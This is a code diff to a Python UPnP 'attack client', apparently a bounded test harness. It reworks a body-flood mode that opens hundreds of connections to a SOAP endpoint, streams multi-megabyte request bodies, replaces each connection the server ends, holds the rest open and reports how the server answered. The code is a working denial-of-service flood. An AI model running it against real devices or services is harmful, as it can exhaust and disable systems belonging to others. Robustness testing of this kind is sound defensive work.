@@ -32,10 +32,15 @@
       drops every further SYN (the connecting side waits out its SYN
       retries). Runs until FILE exists or --max-seconds.
   upnp_attack_client.py body-flood --url URL --conns N --size BYTES [...]
-      N connections each POST a SOAP request whose Content-Length is
-      BYTES and send that many bytes, all at once, within --max-seconds;
-      then keep the connections open --hold seconds and close them.
-      Prints what was sent and how the server answered.
+      N connections at once each POST a SOAP request whose Content-Length
+      is BYTES and send that many bytes as fast as the server reads; for
+      --seconds, each connection the server answers or ends is replaced by
+      a new one (0: none is). Once the bodies under way are sent (at most
+      --max-send seconds more), the open connections are kept --hold
+      seconds, sending nothing, and closed. Prints the connections opened (refused: the
+      connect failed), the body bytes sent, the bodies sent whole, the
+      connections the server ended before the body's end, and the answers
+      by status ("none": ended without one).
 
 Python standard library only. Every loop is bounded by a count and a time.
 """
@@ -382,83 +387,113 @@ def cmd_body_flood(a):
             "Content-Type: text/xml; charset=\"utf-8\"\r\nSOAPACTION: \"%s#Browse\"\r\n"
             "Content-Length: %d\r\n\r\n" % (u.path, u.netloc, USER_AGENT, CDS, a.size)).encode()
     chunk = b" " * (256 * 1024)
-    start = time.monotonic()
-    conns = {}  # fd -> [socket, bytes of body left, answer bytes]
-    refused = 0
-    for _ in range(a.conns):
-        if time.monotonic() - start > a.max_seconds:
-            break
-        s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
-        try:
-            s.settimeout(a.timeout)
-            s.bind((a.src, 0))
-            s.connect((u.hostname, u.port or 80))
-            s.sendall(head)
-            s.setblocking(False)
-            conns[s.fileno()] = [s, a.size, b""]
-        except OSError:
-            refused += 1
-            s.close()
-    sent = 0
-    closed_early = 0
     poll = select.poll()
-    for fd in conns:
-        poll.register(fd, select.POLLIN | select.POLLOUT)
-    open_fds = set(conns)
-    sending = set(conns)
+    conns = {}  # fd -> Conn
+    stats = {"opened": 0, "refused": 0, "sent": 0, "complete": 0, "closed_early": 0}
+    answers = {}
+
+    class Conn:
+        def __init__(self):
+            self.sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
+            self.sock.setblocking(False)
+            self.sock.bind((a.src, 0))
+            self.sock.connect_ex((u.hostname, u.port or 80))
+            self.connected = False
+            self.left = len(head) + a.size  # head, then body
+            self.answer = b""
+            self.since = time.monotonic()
+
+    def open_one():
+        c = Conn()
+        conns[c.sock.fileno()] = c
+        poll.register(c.sock.fileno(), select.POLLOUT)
+        stats["opened"] += 1
+
+    def finish(fd, c, early):
+        poll.unregister(fd)
+        del conns[fd]
+        m = re.match(rb"HTTP/1\.[01] (\d{3})", c.answer)
+        key = m.group(1).decode() if m else ("refused" if not c.connected else "none")
+        answers[key] = answers.get(key, 0) + 1
+        if not c.connected:
+            stats["refused"] += 1
+        elif early:
+            stats["closed_early"] += 1
+        c.sock.close()
+
+    start = time.monotonic()
+    window_end = start + a.seconds
+    send_end = window_end + a.max_send  # bodies under way may end until then
+    for _ in range(a.conns):
+        open_one()
     hold_until = None
-    while open_fds:
+    deadline = send_end + a.hold + 5
+    while conns and time.monotonic() < deadline:
         now = time.monotonic()
-        if hold_until is None and (not sending or now - start > a.max_seconds):
+        sending = any(c.left > 0 for c in conns.values())
+        if hold_until is None and now >= window_end and (not sending or now >= send_end):
             hold_until = now + a.hold
-            for fd in sending:
-                poll.modify(fd, select.POLLIN)
-            sending.clear()
+            for fd, c in conns.items():
+                poll.modify(fd, select.POLLIN)  # stop sending, hold what is open
         if hold_until is not None and now >= hold_until:
             break
-        for fd, ev in poll.poll(100):
-            c = conns[fd]
+        for fd, ev in poll.poll(50):
+            c = conns.get(fd)
+            if c is None:
+                continue
+            if not c.connected:
+                if c.sock.getsockopt(socket.SOL_SOCKET, socket.SO_ERROR) != 0 or \
+                        ev & (select.POLLERR | select.POLLHUP):
+                    finish(fd, c, True)
+                    if time.monotonic() < window_end:
+                        open_one()
+                    continue
+                if ev & select.POLLOUT:
+                    c.connected = True
+                    poll.modify(fd, select.POLLIN | (select.POLLOUT if hold_until is None else 0))
+                continue
             if ev & (select.POLLIN | select.POLLERR | select.POLLHUP):
                 try:
-                    data = c[0].recv(65536)
+                    data = c.sock.recv(65536)
                 except BlockingIOError:
                     data = None
                 except OSError:
                     data = b""
                 if data:
-                    c[2] = (c[2] + data)[:4096]
-                elif data is not None:
-                    poll.unregister(fd)
-                    open_fds.discard(fd)
-                    sending.discard(fd)
-                    if c[1] > 0:
-                        closed_early += 1
+                    c.answer = (c.answer + data)[:4096]
+                if data and b"\r\n\r\n" in c.answer:
+                    # Answered: the attacker moves on to a new connection.
+                    finish(fd, c, c.left > 0)
+                    if time.monotonic() < window_end:
+                        open_one()
                     continue
-            if fd in sending and ev & select.POLLOUT:
+                if data == b"":
+                    finish(fd, c, c.left > 0)
+                    if time.monotonic() < window_end:
+                        open_one()
+                    continue
+            if c.left > 0 and ev & select.POLLOUT:
+                done = len(head) + a.size - c.left
+                piece = head[done:] if done < len(head) else chunk[:min(len(chunk), c.left)]
                 try:
-                    n = c[0].send(chunk[:min(len(chunk), c[1])])
-                    c[1] -= n
-                    sent += n
+                    n = c.sock.send(piece)
+                    c.left -= n
+                    stats["sent"] += max(0, n - max(0, len(head) - done))
                 except BlockingIOError:
                     pass
                 except OSError:
-                    sending.discard(fd)
-                    poll.modify(fd, select.POLLIN)
-                    closed_early += 1
+                    finish(fd, c, True)
+                    if time.monotonic() < window_end:
+                        open_one()
                     continue
-                if c[1] == 0:
-                    sending.discard(fd)
+                if c.left == 0:
+                    stats["complete"] += 1
                     poll.modify(fd, select.POLLIN)
-    answers = {}
-    for c in conns.values():
-        m = re.match(rb"HTTP/1\.[01] (\d{3})", c[2])
-        key = m.group(1).decode() if m else "none"
-        answers[key] = answers.get(key, 0) + 1
-        c[0].close()
+    for fd, c in list(conns.items()):
+        finish(fd, c, False)
     print("conns=%d refused=%d body_bytes_sent=%d complete=%d closed_early=%d seconds=%.1f "
-          "answers=%s" % (len(conns), refused, sent,
-                          sum(1 for c in conns.values() if c[1] == 0), closed_early,
-                          time.monotonic() - start,
+          "answers=%s" % (stats["opened"], stats["refused"], stats["sent"], stats["complete"],
+                          stats["closed_early"], time.monotonic() - start,
                           ",".join("%s:%d" % kv for kv in sorted(answers.items())) or "-"))
     return 0
 
@@ -518,8 +553,8 @@ def main():
     bf.add_argument("--src", required=True)
     bf.add_argument("--conns", type=int, default=300)
     bf.add_argument("--size", type=int, default=4 << 20)
-    bf.add_argument("--timeout", type=float, default=2.0)
-    bf.add_argument("--max-seconds", type=float, default=30)
+    bf.add_argument("--max-send", type=float, default=30)
+    bf.add_argument("--seconds", type=float, default=10)
     bf.add_argument("--hold", type=float, default=5)
     bf.set_defaults(func=cmd_body_flood)
     a = p.parse_args()
